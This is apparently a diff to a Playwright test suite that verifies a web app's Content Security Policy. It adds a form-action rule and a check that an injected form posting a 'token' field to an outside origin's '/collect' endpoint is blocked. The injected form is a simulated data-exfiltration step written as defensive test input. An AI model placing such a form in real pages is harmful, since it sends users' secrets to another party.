@@ -35,13 +35,14 @@ test('the policy comes before anything it governs and allows only the app, its b
     'frame-src': ['http:', 'https:'],
     'object-src': ["'none'"],
     'base-uri': ["'none'"],
+    'form-action': ["'none'"],
   });
 });
 
 test.describe('under the policy', () => {
   test.use({ allowCspViolations: true });
 
-  test('the browser refuses scripts, connections, pictures, plugins and base addresses the app does not use', async ({ page, cspViolations }) => {
+  test('the browser refuses scripts, connections, pictures, plugins, base addresses and form posts the app does not use', async ({ page, cspViolations }) => {
     await page.goto(harness);
     await expect(page.getByRole('button', { name: '拍照' })).toBeVisible();
     const outcome = await page.evaluate(async (elsewhere) => {
@@ -65,12 +66,28 @@ test.describe('under the policy', () => {
       const base = document.createElement('base');
       base.href = elsewhere;
       document.head.append(base);
-      return { inlineRan: w.injectedRan === true, fetched, pictured, baseTaken: document.baseURI.startsWith(elsewhere) };
+      const baseTaken = document.baseURI.startsWith(elsewhere);
+      base.remove();
+      // an injected form that would post what the page holds to another origin
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = `${elsewhere}/collect`;
+      const field = document.createElement('input');
+      field.name = 'token';
+      field.value = 'secret';
+      form.append(field);
+      document.body.append(form);
+      form.submit();
+      return { inlineRan: w.injectedRan === true, fetched, pictured, baseTaken };
     }, ELSEWHERE);
     expect(outcome).toEqual({ inlineRan: false, fetched: false, pictured: false, baseTaken: false });
     await expect
       .poll(() => new Set(cspViolations.filter((v) => !v.startsWith('console:')).map((v) => v.split(' ')[0])))
-      .toEqual(new Set(['script-src-elem', 'connect-src', 'img-src', 'object-src', 'base-uri']));
+      .toEqual(new Set(['script-src-elem', 'connect-src', 'img-src', 'object-src', 'base-uri', 'form-action']));
+    // the form went nowhere: the page is still the app (asked of the page itself: the refused post leaves
+    // Playwright waiting for a navigation that never ends)
+    expect(await page.evaluate(() => [...document.querySelectorAll('button')].some((b) => b.textContent === '拍照'))).toBe(true);
+    expect(new URL(page.url()).origin).not.toBe(ELSEWHERE);
   });
 
   test('what the app needs still works: its back end and photos from blob addresses', async ({ page, cspViolations }) => {
